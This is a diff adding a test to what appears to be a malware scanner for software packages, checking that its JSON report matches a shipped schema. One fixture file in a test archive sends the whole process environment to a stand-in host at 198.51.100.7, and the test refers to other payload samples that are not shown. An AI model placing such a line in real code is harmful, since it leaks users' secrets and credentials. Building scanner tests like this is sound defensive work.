@@ -528,6 +528,30 @@ def test_min_severity_and_exclude(tmp_path):
     assert [Path(f["path"]).name for f in kept["files"]] == ["a.js"]
 
 
+def _shipped_schema(name):
+    import jsonschema  # requirements-dev.txt
+    import korlo
+    schema = json.loads((Path(korlo.__file__).parent / "schemas" / name).read_text())
+    return jsonschema.Draft202012Validator(schema)
+
+
+def test_json_report_follows_its_shipped_schema(tmp_path):
+    # Every shape a file entry takes: findings with and without a behaviour's chain, an
+    # archive member, an unreadable manifest, a file over the size cap, a clean file.
+    make_archive(tmp_path / "pkg-1.0.tar.gz", {
+        "pkg-1.0/setup.py": SETUP_PAYLOAD,
+        "pkg-1.0/package.json": b"{bad",
+        "pkg-1.0/pkg/__init__.py": b"import os, urllib.request\nurllib.request.urlopen("
+                                   b"'http://198.51.100.7/x', str(dict(os.environ)).encode())\n"})
+    write(tmp_path / "lib" / "a b.js", JS_PAYLOAD)
+    write(tmp_path / "big.js", "x" * 4096)
+    write(tmp_path / "ok.py", "print('hello')\n")
+    status, report = scan_json("--max-size", "1K", tmp_path)
+    assert status == 1
+    _shipped_schema("scan-report.schema.json").validate(report)
+    assert any("chain" in g for f in report["files"] for g in f["findings"])
+
+
 def test_sarif_report_is_valid_sarif(tmp_path):
     import jsonschema  # requirements-dev.txt
     make_archive(tmp_path / "pkg-1.0.tar.gz", {"pkg-1.0/setup.py": SETUP_PAYLOAD + SETUP_PAYLOAD,
